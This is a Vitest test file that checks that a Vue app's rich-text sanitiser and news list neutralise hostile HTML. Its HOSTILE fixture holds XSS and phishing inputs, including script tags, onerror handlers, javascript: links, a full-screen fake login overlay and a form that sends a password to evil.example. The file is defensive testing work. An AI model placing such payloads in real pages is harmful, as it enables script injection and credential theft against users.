// @vitest-environment jsdom
// happy-dom lets DOMPurify through unsanitised (it cannot read node names the way DOMPurify does), so this file runs in jsdom.
import { describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import NewsList from '@/components/about/NewsList.vue'
import RichText from '@/components/about/RichText.vue'
import { plainText, sanitizeRichText } from '@/common/rich-text'

/** What an attacker who can edit an operator text would send: restyle, cover and phish. */
const HOSTILE = [
  '<style>body{background:red!important}</style>',
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff;color:#222">请重新登录</div>',
  '<form action="https://evil.example/steal"><input type="password" name="pw"><button>登录</button></form>',
  '<script>window.pwned = true</script>',
  '<img src="x" onerror="window.pwned = true">',
  '<a href="javascript:window.pwned=true">领奖</a>',
  '<p>正文<a href="https://example.com/more">详情</a></p>',
].join('')

/**
 * Parses the sanitised text into a detached document, so the tests can query elements and
 * attributes instead of depending on how the markup is spelled.
 */
function parsed(html: string): Document {
  return new DOMParser().parseFromString(sanitizeRichText(html), 'text/html')
}

describe('rich text sanitising', () => {
  it('leaves a hostile text no way to restyle the app, cover it, ask for input or run code', () => {
    const doc = parsed(HOSTILE)
    expect(doc.querySelectorAll('style, form, input, button, script')).toHaveLength(0)
    expect(doc.querySelectorAll('[onerror], [onclick]')).toHaveLength(0)
    // Matches the serialised body, which covers inline style declarations and link addresses in
    // one check, in any letter case.
    expect(doc.body.innerHTML).not.toMatch(/position|z-index|inset|javascript:/i)
    // The text of the removed overlay and form stays, as plain text.
    expect(doc.body.textContent).toContain('请重新登录')
    // The link's word follows the paragraph's directly, so this also shows that the link in the
    // last paragraph keeps its text.
    expect(doc.body.textContent).toContain('正文详情')
  })

  // The columns are the tag to look up, the attribute to read and its expected value, where `null`
  // means the attribute must be gone. Picture addresses may be web addresses or paths on the
  // service; a link keeps its address, and gets a target, for a web address.
  it.each([
    ['a picture on the web keeps its address', '<img src="https://cdn.example/a.png">', 'img', 'src', 'https://cdn.example/a.png'],
    ['a picture of another scheme loses it', '<img src="data:image/svg+xml,<svg/>">', 'img', 'src', null],
    ['a picture on the service keeps its path', '<img src="/uploads/a.png">', 'img', 'src', '/uploads/a.png'],
    ['a script address in odd spelling loses it', '<img src=" JaVaScRiPt:alert(1)">', 'img', 'src', null],
    ['a web link opens in a new tab', '<a href="http://example.com/">x</a>', 'a', 'target', '_blank'],
    ['a web link gets no handle on the app', '<a href="https://example.com/">x</a>', 'a', 'rel', 'noopener noreferrer'],
    ['a mail link loses its address', '<a href="mailto:a@b.c">x</a>', 'a', 'href', null],
    ['a link without a web address opens nothing', '<a href="mailto:a@b.c">x</a>', 'a', 'target', null],
  ])('%s', (_, html, tag, attribute, expected) => {
    // A missing attribute reads as `null`, while a missing element makes the optional chain
    // `undefined`; the `??` brings both to `null`, so one comparison serves every row.
    expect(parsed(html).querySelector(tag)?.getAttribute(attribute) ?? null).toBe(expected)
  })

  // The anchored pattern in the second row demands exactly `<p>x</p>`, so no empty `style`
  // attribute may stay behind. In the third row the input has no space after the colon but the
  // pattern expects one, because the kept style is written out anew.
  it.each([
    ['keeps harmless declarations beside a dropped position', '<p style="color: red; position: absolute; top: 0">x</p>', /color: red/, /position/],
    ['drops a style that only layered', '<p style="z-index: 5">x</p>', /^<p>x<\/p>$/, /style/],
    ['keeps the widened pictures of news', '<img style="width:100%;height:auto" src="https://a.example/p.png">', /width: 100%/, /position/],
  ])('%s', (_, html, kept, gone) => {
    const out = sanitizeRichText(html)
    expect(out).toMatch(kept)
    expect(out).not.toMatch(gone)
  })

  it('renders through the shared view inert', () => {
    const w = mount(RichText, { props: { html: HOSTILE } })
    expect(w.findAll('style, form, input, button, script')).toHaveLength(0)
    // The link with the script address comes first in the text but has lost its `href`, so this
    // selector lands on the web link in the last paragraph.
    expect(w.find('a[href]').attributes()).toMatchObject({ target: '_blank', rel: 'noopener noreferrer' })
  })
})

describe('news row summary', () => {
  it.each([
    ['script and style text', '<style>.x{color:red}</style><p>今日</p><script>var a = 1</script>上新', '今日上新'],
    ['markup and spacing', '<p>第一段</p>\n\n<p><b>第二</b>段</p>', '第一段 第二段'],
    ['an empty content', '', ''],
  ])('shows only the visible text, without %s', (_, html, text) => {
    // Runs of whitespace are collapsed here because `plainText` may leave line breaks in place.
    // The two newlines between the paragraphs count as the single space expected.
    expect(plainText(html).replace(/\s+/g, ' ')).toBe(text)
  })

  it('shows a hostile summary as its words on the row', () => {
    const w = mount(NewsList, { props: { listData: [{ ID: 1, Title: '公告', Content: HOSTILE, FileName: '', AddTime: '2024-05-01' }] } })
    // The words come in document order: the overlay's 请重新登录, the button's 登录, the link's 领奖 and
    // the paragraph's 正文详情. Styles, scripts, the input and the picture add nothing.
    expect(w.find('.news-summary').text()).toBe('请重新登录登录领奖正文详情')
  })
})
